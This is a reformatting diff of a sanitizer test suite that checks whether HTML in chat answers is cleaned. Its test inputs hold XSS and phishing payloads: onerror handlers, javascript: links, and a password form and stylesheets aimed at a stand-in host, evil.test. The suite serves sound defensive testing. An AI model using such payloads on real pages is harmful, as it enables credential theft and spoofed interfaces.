@@ -50,14 +50,20 @@ describe('sanitizeHtml', () => {
   })
 
   it('keeps ordinary markup and pictures with safe addresses', () => {
-    const out = parse(sanitizeHtml('<h2>T</h2><ul><li><strong>b</strong></li></ul><img src="https://x.test/a.png" alt="a"><pre><code>a &lt; b</code></pre>'))
+    const out = parse(
+      sanitizeHtml(
+        '<h2>T</h2><ul><li><strong>b</strong></li></ul><img src="https://x.test/a.png" alt="a"><pre><code>a &lt; b</code></pre>',
+      ),
+    )
     expect(out.querySelector('h2')!.textContent).toBe('T')
     expect(out.querySelector('img')!.getAttribute('src')).toBe('https://x.test/a.png')
     expect(out.querySelector('code')!.textContent).toBe('a < b')
   })
 
   it('answers nodes with the same policy, never running their handlers', () => {
-    const fragment = sanitizeHtmlToFragment('<img src=x onerror="window.__hit=1"><a href="javascript:x">l</a><a href="https://ok.test">m</a>')
+    const fragment = sanitizeHtmlToFragment(
+      '<img src=x onerror="window.__hit=1"><a href="javascript:x">l</a><a href="https://ok.test">m</a>',
+    )
     const holder = document.createElement('div')
     holder.append(fragment)
     document.body.append(holder)
@@ -72,15 +78,35 @@ describe('sanitizeHtml', () => {
   // What an answer must never carry: each would let it restyle the app, lay a fake screen over it
   // or send what the user types somewhere else.
   it.each([
-    ['a form with a password field', '<form action="https://evil.test/steal" method="post"><input type="password" name="pw"><input type="hidden" name="k" value="1"><button>登录</button></form>', 'form, input, button'],
-    ['form controls on their own', '<textarea>t</textarea><select><option>o</option></select><button formaction="https://evil.test">b</button><input type="text">', 'textarea, select, option, button, input'],
+    [
+      'a form with a password field',
+      '<form action="https://evil.test/steal" method="post"><input type="password" name="pw"><input type="hidden" name="k" value="1"><button>登录</button></form>',
+      'form, input, button',
+    ],
+    [
+      'form controls on their own',
+      '<textarea>t</textarea><select><option>o</option></select><button formaction="https://evil.test">b</button><input type="text">',
+      'textarea, select, option, button, input',
+    ],
     ['a style element after text', '<p>hi</p><style>.chat-input{display:none}</style>', 'style'],
     ['a style element inside MathML', '<math><mi><style>*{display:none}</style></mi></math>', 'style, math'],
-    ['remote style sheets', '<link rel="stylesheet" href="https://evil.test/x.css"><style>@import url(https://evil.test/y.css)</style>', 'link, style'],
+    [
+      'remote style sheets',
+      '<link rel="stylesheet" href="https://evil.test/x.css"><style>@import url(https://evil.test/y.css)</style>',
+      'link, style',
+    ],
     ['an SVG drawing', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', 'svg, a'],
-    ['frames, objects and a base address', '<iframe srcdoc="x"></iframe><object data="x"></object><embed src="x"><base href="https://evil.test/">', 'iframe, object, embed, base'],
+    [
+      'frames, objects and a base address',
+      '<iframe srcdoc="x"></iframe><object data="x"></object><embed src="x"><base href="https://evil.test/">',
+      'iframe, object, embed, base',
+    ],
     ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test">', 'meta'],
-    ['a block that could hold any of the app classes', '<div class="login-modal">x</div><section>y</section><dialog open>z</dialog>', 'div, section, dialog'],
+    [
+      'a block that could hold any of the app classes',
+      '<div class="login-modal">x</div><section>y</section><dialog open>z</dialog>',
+      'div, section, dialog',
+    ],
   ])('drops %s', (_name, dirty, selector) => {
     const out = parse(sanitizeHtml(dirty))
     expect(out.querySelectorAll(selector)).toHaveLength(0)
@@ -128,7 +154,11 @@ describe('sanitizeHtml', () => {
   })
 
   it('keeps attributes only where they are harmless', () => {
-    const out = parse(sanitizeHtml('<p align="center" title="t">a</p><code class="language-x nope">b</code><td align="javascript">c</td><ol start="-1; x"><li>d</li></ol>'))
+    const out = parse(
+      sanitizeHtml(
+        '<p align="center" title="t">a</p><code class="language-x nope">b</code><td align="javascript">c</td><ol start="-1; x"><li>d</li></ol>',
+      ),
+    )
     expect(out.querySelector('p')!.hasAttribute('align')).toBe(false)
     expect(out.querySelector('p')!.getAttribute('title')).toBe('t')
     expect(out.querySelector('code')!.hasAttribute('class')).toBe(false)
